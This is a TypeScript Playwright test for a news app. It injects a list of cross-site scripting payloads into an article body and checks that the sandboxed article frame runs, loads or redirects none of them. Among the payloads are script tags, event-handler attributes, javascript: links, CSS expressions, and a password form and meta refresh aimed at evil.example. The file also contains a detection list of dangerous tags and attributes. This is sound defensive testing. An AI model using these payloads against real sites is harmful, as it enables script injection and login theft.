import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';

import type { Browser, Frame, Page, Route } from 'playwright-core';

import { SERVICE_URL, eventually, launch, namedWord, openApp } from '../harness';

type Envelope<T> = { err_code: number; err_msg: string; result: T };
type Card = { infoId: number; title: string };
type Detail = { title: string; contents: string };

const DETAIL_PATH = '/v1/sys/infomation.json';

async function api<T>(path: string): Promise<T> {
  const res = await fetch(`${SERVICE_URL}/${path}${path.includes('?') ? '&' : '?'}userCode=&appKey=e2e`);
  const body = (await res.json()) as Envelope<T>;
  assert.equal(body.err_code, 8888, `${path}: ${body.err_msg}`);
  return body.result;
}

// Each part tries to run, load or redirect something; the words between them are the editors'.
const HOSTILE = [
  '<script>window.top.__pwned = "script"; alert("script")</script>',
  '<img src="/no-such-picture.png" onerror="window.top.__pwned = \'onerror\'; alert(1)">',
  '<p>第一段<a href="javascript:window.top.__pwned=\'link\'">点我</a></p>',
  '<iframe srcdoc="<script>top.__pwned = \'frame\'</script>" src="https://evil.example"></iframe>',
  '<div style="background:url(javascript:alert(1));width:expression(alert(1))">盒子里的字</div>',
  '<svg onload="window.top.__pwned = \'svg\'"><circle r="4"></circle></svg>',
  '<style>body{display:none;-moz-binding:url(https://evil.example/x.xml#x)}</style>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example/steal"><input name="pw"><button>登录</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
  '<p><a href="https://pravelo.cn/help" target="_self">阅读原文</a></p>',
].join('');

/** Answers the article's detail with the service's own record, its body wrapped in `HOSTILE`. */
async function hostileDetail(route: Route): Promise<void> {
  const response = await route.fetch();
  const envelope = (await response.json()) as Envelope<{ advInfomationPojo: Detail }>;
  const record = envelope.result.advInfomationPojo;
  record.contents = HOSTILE + record.contents + HOSTILE;
  await route.fulfill({ response, json: envelope });
}

/** What is left in the article's document of everything that could act or load. */
function leftovers(frame: Frame) {
  return frame.locator('body').evaluate((body) => {
    const found: string[] = [];
    const dangerous = 'script,iframe,object,embed,form,input,button,svg,style,meta,base,link';
    for (const el of body.querySelectorAll(dangerous)) found.push(`<${el.localName}>`);
    for (const el of body.querySelectorAll('*')) {
      for (const { name, value } of el.attributes) {
        if (/^on/i.test(name)) found.push(`${el.localName}[${name}]`);
        if (/(javascript|vbscript|data):|url\(|expression|binding/i.test(value))
          found.push(`${el.localName}[${name}=${value}]`);
      }
    }
    for (const a of body.querySelectorAll('a'))
      if (a.getAttribute('rel') !== 'noopener noreferrer') found.push(`a without rel: ${a.outerHTML}`);
    return found;
  });
}

let browser: Browser;
before(async () => {
  browser = await launch();
});
after(async () => {
  await browser?.close();
});

async function articleFrame(page: Page): Promise<Frame> {
  let frame: Frame | undefined;
  await eventually(async () => {
    frame = page.frames().find((f) => f !== page.mainFrame() && f.url() === 'about:srcdoc');
    return frame !== undefined;
  }, 'the article frame');
  return frame!;
}

test('a hostile article body: a person sees its text, picture and links, and nothing in it runs or loads', async () => {
  const { infomationList } = await api<{ infomationList: Card[] }>(
    'v1//sys/index.json?pageIndex=1&pageSize=20',
  );
  const card = infomationList[0];
  const real = (await api<{ advInfomationPojo: Detail }>(`v1//sys/infomation.json?infoId=${card.infoId}`))
    .advInfomationPojo;
  const firstWords = real.contents
    .replace(/<[^>]+>/g, ' ')
    .trim()
    .split(/\s+/)[0];

  const dialogs: string[] = [];
  const blocked: string[] = [];
  const { context, page } = await openApp(browser, {
    prepare: (p) => p.route((url) => url.pathname.replace(/\/+/g, '/') === DETAIL_PATH, hostileDetail),
  });
  try {
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    // A script that reaches the sandboxed frame is refused with this message: none may get there.
    page.on('console', (message) => {
      if (/blocked script execution/i.test(message.text())) blocked.push(message.text());
    });
    await page
      .getByRole('list', { name: '留学资讯列表' })
      .getByRole('button', { name: namedWord(card.title) })
      .first()
      .tap();
    await page.getByRole('heading', { name: '留学资讯' }).waitFor();

    const frame = await articleFrame(page);
    const view = page.frameLocator('iframe');
    await view.getByText(real.title, { exact: true }).waitFor();
    await view.getByText(firstWords).first().waitFor();
    for (const words of ['第一段', '点我', '盒子里的字', '阅读原文'])
      assert.ok(await view.getByText(words).first().isVisible(), `"${words}" is shown`);
    // The editors' pictures load and show; the hostile one is only a broken picture.
    await eventually(
      () =>
        frame
          .locator('body')
          .evaluate((body) =>
            [...body.querySelectorAll('img')]
              .filter((img) => !img.src.endsWith('/no-such-picture.png'))
              .some((img) => img.complete && img.naturalWidth > 0 && img.getBoundingClientRect().height > 0),
          ),
      'the article’s picture',
    );
    assert.equal(
      await view.getByRole('link', { name: '点我' }).count(),
      0,
      'the javascript: link is plain text',
    );
    assert.equal(
      await view.getByRole('link', { name: '阅读原文' }).first().getAttribute('href'),
      'https://pravelo.cn/help',
    );

    assert.deepEqual(await leftovers(frame), []);
    assert.equal(frame.url(), 'about:srcdoc', 'the frame was not sent elsewhere');
    assert.equal(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned), undefined);
    assert.equal(await frame.evaluate(() => (window as { __pwned?: unknown }).__pwned), undefined);
    assert.deepEqual(dialogs, []);
    assert.deepEqual(blocked, []);
  } finally {
    await context.close();
  }
});
